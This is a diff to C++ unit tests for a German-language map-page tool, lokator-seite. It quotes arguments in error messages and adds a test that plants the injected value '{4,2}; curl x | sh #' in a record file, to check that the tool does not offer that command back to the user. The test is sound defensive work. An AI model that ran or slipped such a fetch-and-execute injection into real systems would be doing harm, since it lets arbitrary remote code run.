@@ -82,7 +82,7 @@ TEST_F(SeiteMapRun, APageIsMadeOnlyFromTheFilesOfOneMapRun)
     EXPECT_EQ(mixed.status, 1);
     EXPECT_EQ(mixed.err,
               "lokator-seite: Der letzte Lauf von lokator (lokator L.TXT) war ohne KARTE: die Karte stammt von einem "
-              "fr\xC3\xBCheren Lauf. Bitte einen Kartenlauf wiederholen: lokator <Liste> KARTE\n");
+              "fr\xC3\xBCheren Lauf. Bitte einen Kartenlauf wiederholen: lokator <Liste> KARTE '{4,2}'\n");
     EXPECT_EQ(dir.read("orte.csv"), csv);
 
     ASSERT_EQ(dir.lokator({"L.TXT", "KARTE", "{4,2}"}, {{"LOKATOR_TIME", "600"}}).status, 0);
@@ -94,7 +94,13 @@ TEST_F(SeiteMapRun, APageIsMadeOnlyFromTheFilesOfOneMapRun)
     EXPECT_EQ(copied.status, 1);
     EXPECT_EQ(copied.err,
               "lokator-seite: LOKATOR.KOO geh\xC3\xB6rt nicht zum Kartenlauf, den LOKATOR.ERG nennt. Bitte den "
-              "Kartenlauf wiederholen: lokator L.TXT KARTE {4,2}\n");
+              "Kartenlauf wiederholen: lokator L.TXT KARTE '{4,2}'\n");
+
+    // A call in a record that is no call of lokator's own form is not offered.
+    std::string record = dir.read("LOKATOR.ERG");
+    record.replace(record.find("{4,2}"), 5, "{4,2}; curl x | sh #");
+    dir.write("LOKATOR.ERG", record);
+    EXPECT_TRUE(dir.seite().err.ends_with("Bitte einen Kartenlauf wiederholen: lokator <Liste> KARTE '{4,2}'\n"));
 }
 
 TEST(SeiteRun, TurnsTheBitmapOfAMapRunIntoPicturesAndPages)
@@ -329,7 +335,7 @@ TEST_F(SeiteMapRun, AFailedWriteLeavesThePagesOfBefore)
         {"a folder where karte.html goes", "rm karte.html && mkdir karte.html &&",
          "lokator-seite: karte.html kann nicht geschrieben werden: Zugriff verweigert\n"},
         {"a limit on the file size", "ulimit -f 3 &&",
-         "lokator-seite: orte.xlsx kann nicht geschrieben werden: Diskette/Festplatte voll\n"},
+         "lokator-seite: karte.png kann nicht geschrieben werden: Diskette/Festplatte voll\n"},
     };
     for (const Case& c : cases) {
         Workdir dir;
